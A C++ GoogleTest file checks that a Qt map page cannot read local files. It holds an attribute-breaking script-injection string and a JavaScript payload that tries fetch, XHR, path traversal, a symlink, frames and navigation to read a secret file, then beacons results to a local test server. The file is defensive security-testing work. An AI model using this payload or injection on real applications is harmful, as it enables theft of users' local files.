// The map page reads no local file, whatever runs in it. The page is the player's Baidu page with
// the crafted script server of a hostile settings file, pointing at a web server this test runs on
// 127.0.0.1 (nothing goes to the network). The value cannot end its attribute, so the script it
// tries to slip in never runs; and the script the server sends in place of the provider's API,
// which runs in the page as the provider's would, tries every way to read a local file (fetch,
// XMLHttpRequest, a frame, sending the page to the file, a new window, the page's own scheme with
// steps out of its folder and a link leading out of it) and sends what it got back to the server.
// None of it reads a byte of the file.
#include "MapTestSupport.h"

#include "map/QWebView.h"
#include "map/core/QMapBaiDu.h"
#include "map/miniblink.h"

#include <QFile>
#include <QHostAddress>
#include <QLoggingCategory>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUrlQuery>
#include <QWebEngineView>
#include <QWidget>

#include <gtest/gtest.h>

#include <functional>
#include <mutex>

namespace maptest {
namespace {

const char* const kSecret = "VEXA-SECRET-7f3a";

// A small HTTP server on 127.0.0.1: answers every GET with what answer gives for its target, and
// keeps the targets asked for.
class LocalWebServer : public QObject {
public:
    using Answer = std::function<QByteArray(const QString& target, QByteArray* contentType)>;

    explicit LocalWebServer(Answer answer) : answer_(std::move(answer))
    {
        server_.listen(QHostAddress::LocalHost, 0);
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection())
                serve(socket);
        });
    }
    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort()); }
    QStringList targets;

private:
    void serve(QTcpSocket* socket)
    {
        auto* request = new QByteArray;
        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        connect(socket, &QObject::destroyed, [request] { delete request; });
        connect(socket, &QTcpSocket::readyRead, socket, [this, socket, request] {
            request->append(socket->readAll());
            if (!request->contains("\r\n\r\n"))
                return;
            const QString target = QString::fromLatin1(request->split(' ').value(1));
            targets << target;
            QByteArray type = "application/javascript";
            const QByteArray body = answer_(target, &type);
            socket->write("HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " +
                          QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
            socket->disconnectFromHost();
        });
    }

    Answer answer_;
    QTcpServer server_;
};

// The diagnostic messages written while a test runs, the page's console among them.
class DiagnosticLog {
public:
    DiagnosticLog()
    {
        std::lock_guard<std::mutex> hold(lock_);
        lines().clear();
        // Whatever the logging rules of the run say (the suite turns the debug output off).
        previousFilter_ = QLoggingCategory::installFilter(&DiagnosticLog::enableDefault);
        previous_ = qInstallMessageHandler(&DiagnosticLog::handle);
    }
    ~DiagnosticLog()
    {
        qInstallMessageHandler(previous_);
        QLoggingCategory::installFilter(previousFilter_);
    }
    QStringList taken() const
    {
        std::lock_guard<std::mutex> hold(lock_);
        return lines();
    }

private:
    static QStringList& lines()
    {
        static QStringList all;
        return all;
    }
    static void handle(QtMsgType, const QMessageLogContext&, const QString& message)
    {
        std::lock_guard<std::mutex> hold(lock_);
        lines() << message;
    }
    static void enableDefault(QLoggingCategory* category)
    {
        if (previousFilter_)
            previousFilter_(category);
        if (qstrcmp(category->categoryName(), "default") == 0)
            category->setEnabled(QtDebugMsg, true);
    }
    static std::mutex lock_;
    static QLoggingCategory::CategoryFilter previousFilter_;
    QtMessageHandler previous_ = nullptr;
};
std::mutex DiagnosticLog::lock_;
QLoggingCategory::CategoryFilter DiagnosticLog::previousFilter_ = nullptr;

// The script the server sends in place of the provider's API. Each attempt reports once, as
// NAME=read:TEXT when it got the file's text, or NAME=blocked:WHY.
const char* const kAttack = R"JS(
(function() {
  if (window.attacked) { return; }
  window.attacked = true;
  var server = '%1';
  var secret = '%2';
  function report(name, result) {
    new Image().src = server + '/report?' + name + '=' + encodeURIComponent(String(result).slice(0, 300));
  }
  function viaXhr(name, url) {
    try {
      var x = new XMLHttpRequest();
      x.open('GET', url);
      x.onload = function() { report(name, 'read:' + x.status + ':' + x.responseText); };
      x.onerror = function() { report(name, 'blocked:error'); };
      x.send();
    } catch (e) {
      report(name, 'blocked:' + e.name);
    }
  }
  try {
    fetch(secret).then(function(r) { return r.text(); })
      .then(function(t) { report('fetch', 'read:' + t); }, function(e) { report('fetch', 'blocked:' + e); });
  } catch (e) {
    report('fetch', 'blocked:' + e.name);
  }
  viaXhr('xhr', secret);
  viaXhr('ownListed', 'vexa-map://page/inside.js');
  viaXhr('ownDots', 'vexa-map://page/%2e%2e/%2e%2e/%2e%2e%3');
  viaXhr('ownAbsolute', 'vexa-map://page/%3');
  viaXhr('ownLink', 'vexa-map://page/link.txt');
  var opened = null;
  try { opened = window.open(secret); } catch (e) { }
  report('open', opened ? 'read:window' : 'blocked:no window');
  var frame = document.createElement('iframe');
  frame.src = secret;
  document.documentElement.appendChild(frame);
  setTimeout(function() { location.href = secret; }, 0);
})();
)JS";

TEST(MapPageSecurity, TheCraftedScriptServerLeavesThePageUnableToReadALocalFile)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString secretPath = dir.filePath("secret.txt");
    QFile secret(secretPath);
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write(kSecret);
    secret.close();
    // The scripts folder of local mode, with a link that leads out of it to the secret.
    ASSERT_TRUE(QDir(dir.path()).mkdir("scripts"));
    const QString scripts = dir.filePath("scripts");
    QFile inside(scripts + "/inside.js");
    ASSERT_TRUE(inside.open(QIODevice::WriteOnly));
    inside.write("var inside = 1;");
    inside.close();
    ASSERT_TRUE(QFile::link(secretPath, scripts + "/link.txt"));

    QString serverBase;
    LocalWebServer server([&](const QString& target, QByteArray*) -> QByteArray {
        if (!target.startsWith("/x"))
            return QByteArray("window.notTheApi = 1;");
        return QString::fromLatin1(kAttack)
            .arg(serverBase, QUrl::fromLocalFile(secretPath).toString(), secretPath.mid(1))
            .toUtf8();
    });
    serverBase = server.base();
    const QString crafted = serverBase + "/x\"></script><script>window.injected=1</script><script src=\"" +
        serverBase + "/steal.js\"></script><script src=\"";

    QWidget host;
    host.resize(400, 300);
    host.show();
    QWebView view(&host);
    ASSERT_TRUE(view.widget()->hasEngine());
    view.widget()->resize(400, 300);
    view.widget()->show();
    DiagnosticLog diagnostics;
    QMapBaiDu generator;
    generator.setSaveFile(false);
    generator.scriptServer = crafted;
    generator.developerSite = serverBase;
    MapPageContent content;
    content.html = generator.newMap();
    content.folder = scripts;
    ASSERT_TRUE(showMapPage(view, content));

    auto reports = [&] {
        QMap<QString, QString> found;
        for (const QString& target : qAsConst(server.targets)) {
            if (target.startsWith("/report?")) {
                const QUrlQuery query(QUrl(target).query());
                for (const auto& item : query.queryItems(QUrl::FullyDecoded))
                    found.insert(item.first, item.second);
            }
        }
        return found;
    };
    const QStringList attempts{"fetch", "xhr", "ownListed", "ownDots", "ownAbsolute", "ownLink", "open"};
    // The frame and the page sent to the file are refused by the engine, which says so on the
    // page's console.
    auto refusals = [&] { return diagnostics.taken().filter("Not allowed to load local resource").size(); };
    ASSERT_TRUE(waitFor([&] { return reports().size() == attempts.size(); }, 60000))
        << QStringList(reports().keys()).join(' ').toStdString();
    const QMap<QString, QString> got = reports();
    for (const QString& attempt : attempts) {
        SCOPED_TRACE(attempt.toStdString());
        EXPECT_FALSE(got.value(attempt).contains(kSecret)) << got.value(attempt).toStdString();
        if (attempt == "ownListed") {
            EXPECT_EQ(got.value(attempt), "read:200:var inside = 1;") << "the page's own files are served";
        } else {
            EXPECT_FALSE(got.value(attempt).startsWith("read:200")) << got.value(attempt).toStdString();
        }
    }
    EXPECT_TRUE(waitFor([&] { return refusals() >= 2; })) << diagnostics.taken().join('\n').toStdString();
    EXPECT_EQ(view.widget()->webView()->url(), mapPageUrl()) << "the page stayed where the player put it";
    EXPECT_EQ(evaluate(view.widget(), "typeof window.injected").toString(), "undefined");
    EXPECT_EQ(evaluate(view.widget(), "String(window.attacked)").toString(), "true");
    for (const QString& target : qAsConst(server.targets)) {
        EXPECT_FALSE(target.contains(kSecret)) << target.toStdString();
        EXPECT_NE(target, "/steal.js") << "the value ended its attribute";
    }
}

}  // namespace
}  // namespace maptest
